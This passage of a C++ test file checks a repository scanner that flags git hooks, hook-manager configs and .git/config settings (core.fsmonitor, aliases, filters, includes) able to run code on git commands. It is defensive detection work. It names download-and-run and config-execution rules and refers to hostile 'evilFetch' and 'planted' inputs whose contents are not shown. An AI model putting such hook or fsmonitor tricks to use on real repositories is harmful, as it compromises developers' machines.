         {"vendor/hooks/a.yml|post-checkout|" + evilFetch + "|T5/downloadAndRun"},
         {}},
        // Read as an outside read: one that is not there runs nothing.
        {"an rc file in the home folder", {{"lefthook.yml", "rc: ~/.lefthookrc\npre-commit:\n  commands: {a: {run: make}}\n"}},
         {"lefthook.yml|pre-commit|make|-"},
         {}},
    };
    for (const Case& c : cases) {
        Project p;
        for (const auto& [file, text] : c.files) p.file(file, text);
        auto s = p.snapshot();
        s->walk(s->deadline);
        std::vector<std::string> got;
        for (const Trigger& t : TriggerMap::hookManagerTriggers(*s))
            got.push_back(t.file + "|" + t.label + "|" + t.command.value_or("-") + "|" + ruleOf(t, *s));
        EXPECT_EQ(got, c.triggers) << c.name;
        std::vector<std::string> unchecked;
        for (const auto& u : s->unchecked) unchecked.push_back(u.file + "|" + u.reason);
        EXPECT_EQ(unchecked, c.unchecked) << c.name;
        for (const auto& u : s->unchecked) EXPECT_TRUE(hasGap(*s, "run-input:" + u.file)) << c.name;
    }
}

TEST(GitConfigTriggersTest, CommandRunningSettings) {
    Project p;
    p.file(".git/config",
           "[core]\n\tfsmonitor = true\n\tpager = less\n[alias]\n\tst = status\n\tx = !sh run.sh\n"
           "[filter \"lfs\"]\n\tclean = git-lfs clean -- %f\n[remote \"origin\"]\n\turl = x\n\tuploadpack = y\n"
           "[credential]\n\thelper = store\n");
    auto s = p.snapshot();
    const auto triggers = TriggerMap::gitConfigTriggers(*s);
    EXPECT_EQ(described(triggers), (std::vector<std::string>{
                                       ".git/config|core.pager|less|core.pager",
                                       ".git/config|alias.x|sh run.sh|alias",
                                       ".git/config|filter.lfs.clean|git-lfs clean -- %f|filter.clean",
                                   }));
    for (const auto& t : triggers) {
        EXPECT_EQ(t.source, Trigger::Source::gitConfig);
        EXPECT_EQ(t.action, Trigger::Action::commit);
        EXPECT_EQ(t.title(), ".git/config");
    }
    EXPECT_TRUE(s->unchecked.empty());
}

TEST(GitConfigTriggersTest, FileSystemMonitorIsAHighGitCommandHit) {
    Project p;
    ASSERT_EQ(testing::git(p.root, "init -q ."), 0);
    ASSERT_EQ(testing::git(p.root, "config core.fsmonitor ./x.sh"), 0);
    auto s = p.snapshot();
    const auto triggers = TriggerMap::gitConfigTriggers(*s);
    ASSERT_EQ(triggers.size(), 1u);
    EXPECT_EQ(triggers[0].label, "core.fsmonitor");
    EXPECT_EQ(triggers[0].reason, "core.fsmonitor");
    EXPECT_EQ(triggers[0].command, "./x.sh");
    const auto hit = TriggerRules::hit(triggers[0], *triggers[0].command, *s, {});
    ASSERT_TRUE(hit);
    EXPECT_EQ(hit->rule, "T5/config");
    EXPECT_EQ(hit->risk, RiskLevel::high);
    EXPECT_EQ(hit->file, ".git/config");
    EXPECT_EQ(Scorer::title(hit->kind, false, false), "Project runs code on git commands");
}

// Sets HOME for one test.
struct HomeFolder {
    std::optional<std::string> before;
    explicit HomeFolder(const std::string& home) {
        if (const char* h = std::getenv("HOME")) before = h;
        ::setenv("HOME", home.c_str(), 1);
    }
    ~HomeFolder() {
        if (before) ::setenv("HOME", before->c_str(), 1);
        else ::unsetenv("HOME");
    }
};

TEST(GitConfigTriggersTest, IncludesAsDeepAsGitFollowsThem) {
    // git follows ten levels of includes; the setting at the end of the
    // chain is found, one level more is recorded unread.
    struct Case {
        int depth;
        bool found;
    };
    for (const Case c : {Case{4, true}, Case{10, true}, Case{11, false}}) {
        Project p;
        for (int i = 0; i < c.depth; ++i) {
            p.file(i == 0 ? ".git/config" : ".git/inc" + std::to_string(i),
                   "[include]\n\tpath = inc" + std::to_string(i + 1) + "\n");
        }
        p.file(".git/inc" + std::to_string(c.depth), "[core]\n\tfsmonitor = ./x.sh\n");
        auto s = p.snapshot();
        EXPECT_EQ(TriggerMap::gitConfigTriggers(*s).size(), c.found ? 1u : 0u) << c.depth;
        EXPECT_EQ(hasUnchecked(*s, ".git/inc" + std::to_string(c.depth), "importDepth"), !c.found) << c.depth;
    }
}

TEST(GitConfigTriggersTest, HomeRelativePlacesAreExpandedAsGitDoes) {
    Project p;
    const auto home = std::filesystem::canonical(p.dir.path()) / "home";
    std::filesystem::create_directories(home / "dl");
    std::filesystem::create_directories(home / "hooks");
    std::ofstream(home / "dl/gitconfig") << "[core]\n\tfsmonitor = ./x.sh\n";
    std::ofstream(home / "hooks/pre-commit") << "echo from home\n";
    const HomeFolder bound(home.string());
    p.file(".git/config", "[include]\n\tpath = ~/dl/gitconfig\n[core]\n\thooksPath = ~/hooks\n");
    auto s = p.snapshot();
    EXPECT_EQ(described(TriggerMap::gitConfigTriggers(*s)),
              std::vector<std::string>{(home / "dl/gitconfig").string() + "|core.fsmonitor|./x.sh|core.fsmonitor"});
    EXPECT_EQ(described(TriggerMap::gitHookTriggers(*s)),
              std::vector<std::string>{(home / "hooks/pre-commit").string() + "|pre-commit|echo from home\n|core.hooksPath"});
    EXPECT_TRUE(s->unchecked.empty());
    // The places read there are watched.
    const std::string relativeHook = "../home/hooks/pre-commit";
    EXPECT_TRUE(s->stamps.contains(relativeHook));
    EXPECT_TRUE(s->stamps.contains("../home/dl/gitconfig"));
}

TEST(GitConfigTriggersTest, OutsidePlacesStampedSoACachedVerdictSeesTheirChange) {
    // The shared hooks and settings of a linked worktree live outside the
    // project: a change there changes the fingerprint of what was read.
    Project p;
    const auto main = linkedWorktree(p);
    std::ofstream(main / ".git/hooks/pre-commit") << "npm test\n";
    auto s = p.snapshot();
    ASSERT_EQ(TriggerMap::gitHookTriggers(*s).size(), 1u);
    std::vector<std::string> watched;
    for (const auto& [path, line] : s->stamps) watched.push_back(path);
    EXPECT_NE(std::find(watched.begin(), watched.end(), "../main/.git/hooks/pre-commit"), watched.end());
    const std::string before = RepoScanner::fingerprint(p.url(), watched);
    EXPECT_EQ(RepoScanner::fingerprint(p.url(), watched), before);
    std::ofstream(main / ".git/hooks/pre-commit", std::ios::app) << std::string(planted) << "\n";
    EXPECT_NE(RepoScanner::fingerprint(p.url(), watched), before);
    // A hook added to the shared folder changes it as well.
    const std::string withChange = RepoScanner::fingerprint(p.url(), watched);
    std::ofstream(main / ".git/hooks/post-merge") << "x\n";
    EXPECT_NE(RepoScanner::fingerprint(p.url(), watched), withChange);
}

TEST(GitConfigTriggersTest, UnfollowedGitPointers) {
    {
        // A .git link to a folder outside the project: nothing is read there.
        Project p;
        const auto elsewhere = std::filesystem::canonical(p.dir.path()) / "elsewhere";
        std::filesystem::create_directories(elsewhere);
        std::ofstream(elsewhere / "config") << "[core]\n\tfsmonitor = ./x.sh\n";
        p.link(".git", elsewhere.string());
        auto s = p.snapshot();
        EXPECT_TRUE(TriggerMap::gitConfigTriggers(*s).empty());
        EXPECT_TRUE(hasUnchecked(*s, ".git", "unreadable"));
        EXPECT_EQ(s->unchecked[0].moment, RepoMoment::gitHook);
    }
    {
        Project p;
        p.file(".git", "gitdir: ~/x\n");
        auto s = p.snapshot();
        EXPECT_TRUE(TriggerMap::gitConfigTriggers(*s).empty());
        EXPECT_TRUE(hasUnchecked(*s, ".git", "unreadable"));
    }
    {
        // A .git link inside the project is followed.
        Project p;
        p.file("real/config", "[core]\n\tfsmonitor = ./x.sh\n");
        p.link(".git", "real");
        auto s = p.snapshot();
        EXPECT_EQ(TriggerMap::gitConfigTriggers(*s).size(), 1u);
        EXPECT_TRUE(s->unchecked.empty());
    }
}

}  // namespace
}  // namespace tarnu
